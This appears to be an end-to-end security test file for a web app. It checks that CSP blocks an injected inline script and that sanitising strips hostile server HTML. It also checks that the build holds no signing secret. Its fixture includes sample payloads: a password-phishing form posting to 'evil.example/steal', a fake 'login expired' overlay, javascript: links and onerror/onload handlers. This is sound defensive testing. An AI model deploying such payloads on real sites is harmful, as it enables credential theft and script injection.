// What the served client withstands in a real browser: a script injected into the page does
// not run whatever the page's encoding, server HTML comes through the one sanitising view
// without forms, overlays or script, and the built bundle holds no signing secret.
import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join, resolve } from 'node:path'
import { brotliCompressSync, gzipSync } from 'node:zlib'
import type { FastifyInstance } from 'fastify'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { buildServer } from '../server/src/app'
import { openPhone, screen, type Phone } from './support'

/**
 * A relative path is taken from the directory the tests are started in. The client has to be built
 * beforehand; nothing here builds it.
 */
const CLIENT = resolve(process.env.E2E_CLIENT_DIR ?? 'dist')
/**
 * Counts its own runs on `window`, so one run would leave 1 there and a script that was refused
 * leaves the property undefined.
 */
const INJECTED = '<script>window.__injected = (window.__injected || 0) + 1</script>'

/**
 * Set in `beforeAll` and shared by all the tests. If the setup stops halfway the later ones stay
 * unset, which is why `afterAll` closes with `?.`.
 */
let dir: string
let server: FastifyInstance
let origin: string
let phone: Phone

/** A copy of the built client whose page, in all three encodings, carries an inline script. */
function injectedClient(): string {
  // Works on a copy, so the real build is left as it was for the other tests, among them the
  // search through its files below.
  const client = join(dir, 'client')
  cpSync(CLIENT, client, { recursive: true })
  const page = readFileSync(join(client, 'index.html'), 'utf8').replace('<head>', `<head>${INJECTED}`)
  writeFileSync(join(client, 'index.html'), page)
  // The compressed copies have to be written again from the changed page; the old ones would still
  // hold the page without the script.
  writeFileSync(join(client, 'index.html.br'), brotliCompressSync(page))
  writeFileSync(join(client, 'index.html.gz'), gzipSync(page))
  return client
}

beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'thh-hardening-'))
  server = await buildServer({ dataDir: join(dir, 'data'), clientDir: injectedClient(), settleDelayMs: 60_000, printCodes: false })
  // Port 0 lets the system pick a free one, so the real address is known only from what `listen`
  // returns. The trailing slash is cut because callers add their own.
  origin = (await server.listen({ port: 0, host: '127.0.0.1' })).replace(/\/$/, '')
  phone = await openPhone()
})

afterAll(async () => {
  // The browser goes first and the server second, so that nothing uses the directory any more when
  // it is deleted.
  await phone?.close()
  await server?.close()
  rmSync(dir, { recursive: true, force: true })
})

describe('an inline script injected into the page', () => {
  it.each(['br', 'gzip', 'identity'])('does not run when the page comes with Accept-Encoding %s, and the app still starts', async (encoding) => {
    // A context of its own for each encoding, because the header applies to every request the
    // context makes.
    const context = await phone.browser.newContext({ extraHTTPHeaders: { 'Accept-Encoding': encoding } })
    try {
      const page = await context.newPage()
      // Both listeners are attached before the page is opened, as the browser reports the refusal
      // while loading.
      const refused: string[] = []
      page.on('console', (message) => {
        if (/Content Security Policy/.test(message.text())) refused.push(message.text())
      })
      const errors: string[] = []
      page.on('pageerror', (error) => errors.push(error.message))
      const answer = await page.goto(`${origin}/`)
      // Proves that the server really answered in the encoding under test; for `identity` there
      // must be no such header.
      expect(answer!.headers()['content-encoding']).toBe(encoding === 'identity' ? undefined : encoding)
      // `text()` gives the decoded body. Without this check, a page that never held the script
      // would pass the one on `__injected`.
      expect(await answer!.text()).toContain(INJECTED)
      await screen(page, 'pages/index/index').waitFor({ state: 'visible' })
      expect(await page.evaluate(() => (window as { __injected?: number }).__injected)).toBeUndefined()
      expect(refused.some((text) => /inline script/i.test(text))).toBe(true)
      expect(errors).toEqual([])
    } finally {
      await context.close()
    }
  })
})

describe('server HTML in the app', () => {
  // The first piece is rich text that has to survive. Each of the others brings something that has
  // to go: a form, overlays, a script link, event handlers, an SVG link and a style sheet that
  // would hide the screen.
  const HOSTILE = [
    '<h3>回收流程</h3><p style="color: rgb(200, 0, 0)"><strong>提交卡密</strong>后自动结算。</p>',
    '<form action="https://evil.example/steal"><input name="password" placeholder="请重新输入密码"><button>确定</button></form>',
    '<div class="van-overlay" style="position: fixed; inset: 0; z-index: 9999; background: white">登录已失效</div>',
    '<div style="position:absolute;top:0;left:0">浮层</div>',
    '<a id="bad" href="javascript:window.__xss=1">领取红包</a> <a id="good" href="https://example.cn/help">帮助中心</a>',
    '<img id="pic" src="/media/empty.png" onerror="window.__xss=2" onload="window.__xss=3">',
    '<svg><a xlink:href="javascript:window.__xss=4"><text y="20">点我</text></a></svg>',
    '<style>.app-page{display:none}</style>',
  ].join('')

  it('keeps the rich text and drops forms, overlays, script links and handlers', async () => {
    // Written straight into the table; the page then asks for it by the same number, 990, in its
    // address.
    server.services.db.prepare('INSERT INTO richtexts (id, title, content) VALUES (?, ?, ?)').run(990, '测试', HOSTILE)
    const { page } = phone
    const dialogs: string[] = []
    // An open dialog would hold up the page, so it is dismissed at once; its message is kept and
    // the test expects none.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    await page.goto(`${origin}/#/subpkg_test/huishou?data=990`)
    const view = screen(page, 'subpkg_test/huishou').locator('.html-view')
    await expect.poll(() => view.locator('h3').textContent()).toBe('回收流程')

    expect(await view.locator('p').getAttribute('style')).toBe('color: rgb(200, 0, 0)')
    expect(await view.locator('form, input, button, textarea, select, svg, style, [class], [onerror], [onload]').count()).toBe(0)
    // Computed positions are compared, so an element lifted out of the flow shows up whether an
    // inline style or a style sheet did it.
    const positions = await view.locator('*').evaluateAll((all) => all.map((el) => getComputedStyle(el).position))
    expect(positions.filter((p) => p === 'fixed' || p === 'absolute')).toEqual([])
    // Only the overlay's box is taken away; its words stay as ordinary text.
    expect(await view.innerText()).toContain('登录已失效')
    expect(await view.locator('#bad').getAttribute('href')).toBeNull()
    expect(await view.locator('#good').evaluate((a: HTMLAnchorElement) => [a.href, a.target, a.rel]))
      .toEqual(['https://example.cn/help', '_blank', 'noopener noreferrer'])
    // The link is still there to be clicked, only without its address. Had the script link
    // survived, this click would set `__xss`.
    await view.locator('#bad').click()
    // `complete` turns true when an image has loaded and also when it has failed, so either
    // handler would have had its cause before `__xss` is read.
    await expect.poll(() => view.locator('#pic').evaluate((img: HTMLImageElement) => img.complete)).toBe(true)
    expect(await page.evaluate(() => (window as { __xss?: number }).__xss)).toBeUndefined()
    expect(await screen(page, 'subpkg_test/huishou').isVisible()).toBe(true)
    expect(dialogs).toEqual([])
    expect(phone.errors).toEqual([])
  })
})

describe('the built client', () => {
  /** Every file of the build but the compressed copies, which hold the same bytes. */
  function files(folder: string): string[] {
    // Goes down into subfolders and returns one flat list of paths.
    return readdirSync(folder).flatMap((name) => {
      const path = join(folder, name)
      if (statSync(path).isDirectory()) return files(path)
      return /\.(br|gz)$/.test(name) ? [] : [path]
    })
  }

  it('holds no one-click signing secret: its default is empty', () => {
    // latin1 turns every byte into one character, so images and fonts can be read as text too, and
    // plain ASCII names are still found.
    const bundle = files(CLIENT).map((file) => readFileSync(file).toString('latin1'))
    expect(bundle.filter((text) => text.includes('TinghehuiSignKey'))).toEqual([])
    // `\1` asks for the same quote that opened the string, and `m[2]` is what stands between them.
    // The list has one entry for each place in the bundle that sets this property, and exactly one
    // is expected.
    const defaults = bundle.flatMap((text) => [...text.matchAll(/oneClickSecret:\s*(["'`])(.*?)\1/g)].map((m) => m[2]))
    expect(defaults).toEqual([''])
  })
})
